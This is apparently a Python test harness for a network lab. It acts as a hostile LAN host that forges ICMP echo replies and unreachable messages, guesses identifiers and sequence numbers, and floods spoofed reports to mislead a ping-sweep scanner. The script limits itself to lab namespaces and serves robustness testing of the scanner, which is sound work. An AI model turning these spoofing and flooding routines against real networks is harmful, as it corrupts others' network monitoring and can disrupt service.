#!/usr/bin/env python3
"""A hostile host on the scanner's LAN, for the lab: it learns only from the echo requests sent
to its own addresses (as on a switched network) and tries to make the sweep wrong.

    lan_attacker.py MODE --own LIST [options]

Runs only inside a lab's router namespace (the scanner's LAN, link to-scan with 192.0.2.1) or
hosts namespace (link to-rtr with 192.0.2.6), through forge.py's sender: it sends only to the
lab's scanner. LIST is like 200-207; its hosts are silent lab addresses that the attacker
calls its own. MODE:

    replies       from the first request to an own address: for every other address of the
                  /24, echo replies from that address with the identifier and sequence number
                  guessed as the seen ones plus d, for d in -RANGE..RANGE (a kernel that counts
                  identifiers up and numbers every echo from the same start keeps their
                  difference constant), once with the seen request's data and once with none
    unreachables  the same guesses as host unreachables from the attacker's own address, each
                  quoting an echo request to the address it forges for, and once quoting the
                  seen request's own destination
    predict       (raw path) from the first 8 requests to own addresses: for every other
                  address, echo replies with each seen identifier plus d (little-endian, as the
                  raw path writes it) and each seen sequence number plus d, d in
                  -RANGE..RANGE: with the seen data, with none, and with the seen tick alone
                  and checksum 0
    late-reply    the honest host, slow: answers each request to an own address with its
                  genuine echo reply, from that address, DELAY ms later
    flood         RATE host unreachables a second from its own address, each about a UDP
                  datagram that the scanner never sent, from the first request seen on

Prints "ready" once it listens, one line "learnt ..." per request it learnt from, and the
counts at the end (SIGTERM or --seconds).
"""
import argparse
import signal
import struct
import sys
import threading
import time

from forge import (PREFIX, SCANNER, Sender, checksum, ip_header, ipv4, lab_place, listen,
                   scanner_requests, with_checksum)


def own_list(text: str) -> set:
    hosts = set()
    for part in text.split(","):
        low, _, high = part.partition("-")
        hosts.update(range(int(low), int(high or low) + 1))
    if not hosts or min(hosts) < 1 or max(hosts) > 254:
        raise argparse.ArgumentTypeError(f"host list out of 1..254: {text}")
    return {PREFIX + str(h) for h in hosts}


def be16(data: bytes, at: int) -> int:
    return struct.unpack_from("!H", data, at)[0]


def le16(data: bytes, at: int) -> int:
    return struct.unpack_from("<H", data, at)[0]


def echo(kind: int, identifier: bytes, sequence: bytes, data: bytes, sound: bool = True) -> bytes:
    message = bytearray([kind, 0, 0, 0]) + identifier + sequence + data
    return with_checksum(message) if sound else bytes(message)


def others(own: set):
    return [PREFIX + str(h) for h in range(1, 255) if PREFIX + str(h) not in own]


def guesses(request: bytes, spread: int, order: str):
    """(identifier bytes, sequence bytes) around the seen ones, stepping both together."""
    pack = "!H" if order == "be" else "<H"
    read = be16 if order == "be" else le16
    ident, seq = read(request, 4), read(request, 6)
    for d in range(-spread, spread + 1):
        yield struct.pack(pack, (ident + d) & 0xFFFF), struct.pack(pack, (seq + d) & 0xFFFF)


def attack_replies(sender: Sender, request: bytes, own: set, spread: int) -> None:
    data = request[8:]
    for target in others(own):
        for ident, seq in guesses(request, spread, "be"):
            sender.send("forged reply", ipv4(target, echo(0, ident, seq, data)))
            sender.send("forged reply without data", ipv4(target, echo(0, ident, seq, b"")))


def attack_unreachables(sender: Sender, request: bytes, seen_target: str, own: set,
                        spread: int) -> None:
    for target in others(own):
        for ident, seq in guesses(request, spread, "be"):
            quoted = echo(8, ident, seq, b"")
            for destination in (target, seen_target):
                quote = ip_header(SCANNER, destination, 20 + len(request)) + quoted
                report = with_checksum(bytearray([3, 1, 0, 0, 0, 0, 0, 0]) + quote)
                sender.send("forged unreachable", ipv4(sender.own, report))


def attack_predict(sender: Sender, requests: list, own: set, spread: int) -> None:
    for target in others(own):
        for request in requests:
            tick_and_data = request[8:]
            for ident, seq in guesses(request, spread, "le"):
                sender.send("predicted reply", ipv4(target, echo(0, ident, seq, tick_and_data)))
                sender.send("predicted reply without data", ipv4(target, echo(0, ident, seq, b"")))
                sender.send("predicted reply, tick only, checksum 0",
                            ipv4(target, echo(0, ident, seq, tick_and_data[:4], sound=False)))


def late_reply(sender: Sender, request: bytes, target: str, delay: float) -> None:
    reply = bytearray(request)
    reply[0] = 0
    timer = threading.Timer(delay, lambda: sender.send("late reply",
                                                       ipv4(target, with_checksum(reply))))
    timer.daemon = True
    timer.start()


def flood(sender: Sender, per_second: int, stop: threading.Event) -> None:
    # Distinct reports, built once: each quotes a UDP datagram from the scanner to somewhere
    # else, with random ports; none quotes an echo request.
    reports = []
    for i in range(997):
        udp = struct.pack("!HHHH", 40000 + i, 53 + i % 7, 16, 0)
        quote = ip_header(SCANNER, f"203.0.113.{1 + i % 250}", 36)[:9] + b"\x11" + \
            ip_header(SCANNER, f"203.0.113.{1 + i % 250}", 36)[10:] + udp
        report = bytearray([3, 1, 0, 0, 0, 0, 0, 0]) + quote
        report[2:4] = struct.pack("!H", checksum(bytes(report)))
        reports.append(ipv4(sender.own, bytes(report)))
    period = 0.01
    batch = max(1, int(per_second * period))
    start, sent = time.monotonic(), 0
    while not stop.is_set():
        for _ in range(batch):
            sender.send("flood", reports[sent % len(reports)])
            sent += 1
        # Paced by the total so far: a slow round is made up in the next.
        ahead = sent / per_second - (time.monotonic() - start)
        if ahead > 0:
            stop.wait(ahead)
    elapsed = time.monotonic() - start
    print(f"flood rate: {int(sent / elapsed) if elapsed > 0 else 0} per second", flush=True)


def main() -> int:
    parser = argparse.ArgumentParser(description=__doc__.splitlines()[0])
    parser.add_argument("mode", choices=("replies", "unreachables", "predict", "late-reply", "flood"))
    parser.add_argument("--own", type=own_list, required=True, metavar="LIST")
    parser.add_argument("--range", type=int, default=40, dest="spread")
    parser.add_argument("--delay", type=int, default=1500, metavar="MS")
    parser.add_argument("--rate", type=int, default=20000)
    parser.add_argument("--seconds", type=float, default=120)
    options = parser.parse_args()
    place = lab_place()
    if place is None:
        sys.exit("lan_attacker: not in a lab's hosts or router namespace")

    listener = listen(place)
    sender = Sender(*place)
    stop = threading.Event()
    signal.signal(signal.SIGTERM, lambda *_: stop.set())
    deadline = time.monotonic() + options.seconds
    seen = []
    workers = []
    print("ready", flush=True)
    for _, target, request in scanner_requests(listener, stop, deadline):
        if options.mode == "flood":
            if not workers:
                workers.append(threading.Thread(target=flood, args=(sender, options.rate, stop)))
                workers[-1].start()
            continue
        if target not in options.own:
            continue  # what a switched LAN never shows it
        if options.mode == "late-reply":
            late_reply(sender, request, target, options.delay / 1000)
            continue
        seen.append((target, request))
        print(f"learnt {target} identifier {request[4:6].hex()} sequence {request[6:8].hex()}",
              flush=True)
        if options.mode == "predict" and len(seen) == 8:
            attack_predict(sender, [r for _, r in seen], options.own, options.spread)
        elif options.mode == "replies" and len(seen) == 1:
            attack_replies(sender, request, options.own, options.spread)
        elif options.mode == "unreachables" and len(seen) == 1:
            attack_unreachables(sender, request, target, options.own, options.spread)
        if len(seen) == 1 or (options.mode == "predict" and len(seen) == 8):
            print(f"attack sent by {time.monotonic():.3f}", flush=True)
    stop.set()
    for worker in workers:
        worker.join()
    for what, count in sorted(sender.counts.items()):
        print(f"sent {what}: {count}", flush=True)
    return 0


if __name__ == "__main__":
    sys.exit(main())
